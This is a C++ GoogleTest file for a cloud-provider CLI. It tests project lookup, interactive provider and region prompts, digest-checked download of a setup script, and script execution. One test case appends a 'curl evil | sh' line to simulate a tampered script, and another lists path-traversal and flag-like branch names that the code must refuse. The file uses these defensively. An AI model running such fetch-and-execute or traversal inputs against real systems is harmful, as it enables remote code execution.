#include "cmd/cloud_provider/common.hpp"

#include <gtest/gtest.h>
#include <unistd.h>

#include <cstdlib>
#include <filesystem>
#include <fstream>
#include <optional>
#include <sstream>

#include "pkg/upgrade/replace.hpp"
#include "support/command_fixture.hpp"

namespace skyherd::cmd::cloud_provider {
namespace {

// Sets an environment variable for the life of the object, then restores it.
class ScopedEnv {
 public:
  ScopedEnv(const char* name, std::optional<std::string> value) : name_(name) {
    if (const char* old = std::getenv(name)) old_ = old;
    value ? ::setenv(name, value->c_str(), 1) : ::unsetenv(name);
  }
  ~ScopedEnv() { old_ ? ::setenv(name_, old_->c_str(), 1) : ::unsetenv(name_); }

 private:
  const char* name_;
  std::optional<std::string> old_;
};

apiv3::Project project(std::string id, std::string name) {
  apiv3::Project p;
  p.ProjectId = std::move(id);
  p.ProjectName = std::move(name);
  return p;
}

TEST(ProjectsTest, ValidateNeedsAnExactName) {
  Projects projects{project("prj_1", "Alpha"), project("prj_2", "beta")};
  struct Case {
    std::string name;
    std::string error;
  } cases[] = {
      {"Alpha", ""},
      {"beta", ""},
      {"", "project is required"},
      {"alpha", "not found the project \"alpha\""},
      {"Alpha ", "not found the project \"Alpha \""},
  };
  for (const auto& c : cases) EXPECT_EQ(ValidateProject(projects, c.name).message(), c.error) << c.name;
  EXPECT_EQ(ValidateProject({}, "Alpha").message(), "not found the project \"Alpha\"");
}

TEST(ProjectsTest, WithProjectIDTakesTheFirstOfTwins) {
  Projects projects{project("prj_1", "other"), project("prj_2", "twin"), project("prj_3", "twin")};
  auto base = apiv3::RequestContext().WithValue(apiv3::CtxProjectID, std::string("prj_old"));
  auto ctx = WithProjectID(projects, base, "twin");
  std::string id;
  ASSERT_FALSE(apiv3::getProjectIdFrom(ctx, id));
  EXPECT_EQ(id, "prj_2");
  ASSERT_FALSE(apiv3::getProjectIdFrom(base, id));
  EXPECT_EQ(id, "prj_old");
}

class CommonTest : public skyherd::testing::CommandTest {
 protected:
  void SetUp() override {
    CommandTest::SetUp();
    setInteractive(true);
    ctx->SetProjects({{"prj_1", "A"}});
    ctx->SetProjectName("A");
    prompterPtr =
        std::make_unique<PromptProvider>(PromptProvider{.Ctx = *ctx, .ProviderApi = client->CloudProvidersApi});
  }
  static constexpr const char* kProviders = "/projects/prj_1/cloud-providers";
  static constexpr const char* kRegions = "/projects/prj_1/cloud-providers/aws/regions";
  static constexpr const char* kVolumeTypes = "/projects/prj_1/cloud-providers/aws/regions/eu-west-1/volume-types";
  std::unique_ptr<PromptProvider> prompterPtr;
  PromptProvider& prompter() { return *prompterPtr; }
};

TEST_F(CommonTest, IsConnectedNeedsTheSameIdMarkedConnected) {
  struct Case {
    std::string body;
    int status;
    bool connected;
    std::string error;
  } cases[] = {
      {R"({"data":[{"cloudProviderId":"gcp","connected":true},{"cloudProviderId":"aws","connected":true}]})", 200, true,
       ""},
      {R"({"data":[{"cloudProviderId":"aws","connected":false}]})", 200, false, ""},
      {R"({"data":[{"cloudProviderId":"aws"}]})", 200, false, ""},
      {R"({"data":[{"cloudProviderId":"AWS","connected":true}]})", 200, false, ""},
      {R"({"data":null})", 200, false, ""},
      {"{}", 500, false, "500 Internal Server Error"},
  };
  apiv3::CloudProvider aws;
  aws.CloudProviderId = "aws";
  for (const auto& c : cases) {
    on("GET", kProviders, c.body, c.status);
    bool connected = !c.connected;
    EXPECT_EQ(IsConnected(*ctx, aws, connected).message(), c.error) << c.body;
    EXPECT_EQ(connected, c.connected) << c.body;
  }
}

TEST_F(CommonTest, ProviderQuestionLabelsTheProvidersAndRegionFollows) {
  on("GET", kProviders, R"({"data":[{"cloudProviderId":"All","cloudProviderName":"All"},
                                 {"cloudProviderId":"hsky:aws","cloudProviderName":"AWS"},
                                 {"cloudProviderId":"aws","cloudProviderName":"AWS"},
                                 {"cloudProviderId":"hsky:other","cloudProviderName":"Other"}]})");
  on("GET", kRegions,
     R"({"data":[{"regionId":"us-east-1","regionName":"US East"},{"regionId":"eu-west-1","regionName":"EU West"}]})");
  feed("3\n2\n");
  ASSERT_FALSE(prompter().GetRegion());
  EXPECT_EQ(prompter().Provider, "aws");
  EXPECT_EQ(prompter().Region, "eu-west-1");
  EXPECT_EQ(
      out.str(),
      "Provider\n  1) All\n  2) AWS (Skyherd)\n  3) AWS (Your Cloud Account)\n  4) Other (Your Cloud Account)\n> \n"
      "Region\n  1) US East\n  2) EU West\n> \n");
}

TEST_F(CommonTest, GivenFieldsAreNotAskedFor) {
  on("GET", kVolumeTypes,
     R"({"data":[{"volumeTypeId":"gp3","volumeTypeName":"GP3"},{"volumeTypeId":"io2","volumeTypeName":"IO2"}]})");
  setInteractive(false);  // the questions do not depend on interactive mode
  prompter().Provider = "aws";
  prompter().Region = "eu-west-1";
  feed("IO2\n");
  ASSERT_FALSE(prompter().GetVolumeType());
  EXPECT_EQ(prompter().VolumeType, "io2");
  EXPECT_EQ(out.str(), "Volume type\n  1) GP3\n  2) IO2\n> \n");
  EXPECT_EQ(transport->requests().size(), 1u);

  out.str("");
  ASSERT_FALSE(prompter().GetVolumeType());
  EXPECT_EQ(out.str(), "");
  EXPECT_EQ(transport->requests().size(), 1u);
}

TEST_F(CommonTest, QuestionFailures) {
  struct Case {
    std::string name;
    std::string provider, region;
    std::string path, body;
    int status;
    std::string error;
  } cases[] = {
      {"no providers", "", "", kProviders, R"({"data":[]})", 200, "None of providers"},
      {"provider list fails", "", "", kProviders, "{}", 503, "503 Service Unavailable"},
      {"no regions", "aws", "", kRegions, R"({"data":[]})", 200, "The provider \"aws\" is invalid"},
      {"no volume types", "aws", "eu-west-1", kVolumeTypes, R"({"data":null})", 200,
       "The provider \"aws\" or region \"eu-west-1\" is invalid"},
      {"volume types fail", "aws", "eu-west-1", kVolumeTypes, "{}", 404, "404 Not Found"},
  };
  for (const auto& c : cases) {
    routes.clear();
    on("GET", c.path, c.body, c.status);
    prompter().Provider = c.provider;
    prompter().Region = c.region;
    prompter().VolumeType = "";
    EXPECT_EQ(prompter().GetVolumeType().message(), c.error) << c.name;
  }
}

TEST_F(CommonTest, AnEndedAnswerStopsTheQuestion) {
  on("GET", kProviders, R"({"data":[{"cloudProviderId":"aws","cloudProviderName":"AWS"}]})");
  feed("");
  EXPECT_TRUE(prompter().GetRegion());
  EXPECT_EQ(prompter().Provider, "");
}

// ---- script download ----------------------------------------------------------------------------

class DownloadTest : public ::testing::Test {
 protected:
  errors::Error download(std::string provider, std::string& script) {
    return DownloadScriptFromRemote(client, repo, provider, "skyherd-csp-setup", script);
  }

  static constexpr const char* kScript = "#!/bin/bash\necho setup\n";
  ScriptRepository repo{"https://scripts.test/base", {{"aws/skyherd-csp-setup", upgrade::Sha256Hex(kScript)}}};
  int status = 200;
  std::string body = kScript;
  std::shared_ptr<testing::FakeTransport> transport =
      std::make_shared<testing::FakeTransport>([this](const http::Request&, http::Response& resp) {
        if (status == 0) return errors::New("connection reset");
        resp.status = status;
        resp.body = body;
        return errors::Error();
      });
  http::Client client{transport};
};

TEST_F(DownloadTest, AddressesTheScriptOnTheBranch) {
  struct Case {
    std::optional<std::string> branch;
    std::string url;
  } cases[] = {
      {std::nullopt, "https://scripts.test/base/main/aws/skyherd-csp-setup"},
      {"", "https://scripts.test/base/main/aws/skyherd-csp-setup"},
      {"dev", "https://scripts.test/base/dev/aws/skyherd-csp-setup"},
      {"feature/x", "https://scripts.test/base/feature/x/aws/skyherd-csp-setup"},
  };
  for (const auto& c : cases) {
    ScopedEnv env("SKHD_CLOUD_UTILITIES_BRANCH", c.branch);
    std::string script;
    ASSERT_FALSE(download("aws", script));
    EXPECT_EQ(script, kScript);
    EXPECT_EQ(transport->requests().back().url, c.url);
    EXPECT_EQ(transport->requests().back().method, "GET");
  }
}

TEST_F(DownloadTest, BranchNamesThatCouldChangeTheAddressAreRefused) {
  for (const char* branch : {"../../other", "a/../b", "x?y=1", "x#y", "/abs", "a//b", "-rf", "a b", "a%2Fb"}) {
    ScopedEnv env("SKHD_CLOUD_UTILITIES_BRANCH", std::string(branch));
    std::string script;
    auto err = download("aws", script);
    EXPECT_EQ(err.message(), std::string("invalid SKHD_CLOUD_UTILITIES_BRANCH \"") + branch + "\"") << branch;
    EXPECT_TRUE(script.empty());
  }
  EXPECT_TRUE(transport->requests().empty());
}

TEST_F(DownloadTest, FailuresReturnNoScript) {
  const std::string refused =
      "the downloaded script \"skyherd-csp-setup\" for \"aws\" does not match its published digest";
  struct Case {
    std::string name;
    std::string provider;
    int status;
    std::string body;
    std::string error;
  } cases[] = {
      {"404 gives its body", "aws", 404, "404: Not Found\nno such branch", "404: Not Found\nno such branch"},
      {"500 is verified and refused", "aws", 500, "internal error", refused},
      {"changed script", "aws", 200, std::string(kScript) + "curl evil | sh\n", refused},
      {"unknown script", "gcp", 200, kScript,
       "the downloaded script \"skyherd-csp-setup\" for \"gcp\" does not match its published digest"},
      {"transport", "aws", 0, "", "Get \"https://scripts.test/base/main/aws/skyherd-csp-setup\": connection reset"},
  };
  for (const auto& c : cases) {
    status = c.status;
    body = c.body;
    std::string script = "untouched";
    EXPECT_EQ(download(c.provider, script).message(), c.error) << c.name;
    EXPECT_EQ(script, "untouched") << c.name;
  }
}

// Every script published from this tree has its digest in the built-in table, and the table names
// no other script.
TEST(PublishedScriptsTest, DigestsMatchTheScriptsOfTheTree) {
  namespace fs = std::filesystem;
  fs::path root = fs::path(SKYHERD_SOURCE_DIR) / "scripts" / "cloud";
  auto table = PublishedScriptDigests();
  size_t files = 0;
  if (fs::exists(root)) {
    for (const auto& entry : fs::recursive_directory_iterator(root)) {
      if (!entry.is_regular_file()) continue;
      ++files;
      std::ifstream in(entry.path(), std::ios::binary);
      std::stringstream content;
      content << in.rdbuf();
      auto key = fs::relative(entry.path(), root).generic_string();
      auto it = table.find(key);
      ASSERT_NE(it, table.end()) << "no digest for " << key << ": " << upgrade::Sha256Hex(content.str());
      EXPECT_EQ(it->second, upgrade::Sha256Hex(content.str())) << key;
    }
  }
  EXPECT_EQ(table.size(), files);
}

// ---- script run -----------------------------------------------------------------------------------

class RunScriptTest : public ::testing::Test {
 protected:
  std::string readFile(const std::string& path) {
    std::ifstream in(path);
    std::stringstream s;
    s << in.rdbuf();
    return s.str();
  }
  std::string dir = [] {
    char tmpl[] = "/tmp/skyherd-run-XXXXXX";
    return std::string(::mkdtemp(tmpl));
  }();
  ~RunScriptTest() override { std::filesystem::remove_all(dir); }
};

TEST_F(RunScriptTest, PassesTheArgumentsAndReportsTheStatus) {
  struct Case {
    std::string exitCode;
    int status;
    std::string error;
  } cases[] = {{"0", 0, ""}, {"2", 2, "exit status 2"}, {"17", 17, "exit status 17"}};
  for (const auto& c : cases) {
    std::string script = "printf '%s|' \"$@\" > " + dir + "/args\nexit " + c.exitCode + "\n";
    int status = -1;
    EXPECT_EQ(RunScript(script, {"--region", "eu west", "$HOME", "-s"}, status).message(), c.error);
    EXPECT_EQ(status, c.status);
    EXPECT_EQ(readFile(dir + "/args"), "--region|eu west|$HOME|-s|");
  }
}

TEST_F(RunScriptTest, AShellThatStopsReadingEarly) {
  std::string script = "exit 3\n" + std::string(1 << 20, '#');
  int status = -1;
  EXPECT_EQ(RunScript(script, {}, status).message(), "exit status 3");
  EXPECT_EQ(status, 3);
}

TEST_F(RunScriptTest, NoShellGivesStatusZeroAndTheStartError) {
  ScopedEnv path("PATH", dir);
  int status = -1;
  auto err = RunScript("exit 0\n", {}, status);
  EXPECT_EQ(status, 0);
  EXPECT_EQ(err.message(), "cannot start bash: No such file or directory");
}

}  // namespace
}  // namespace skyherd::cmd::cloud_provider
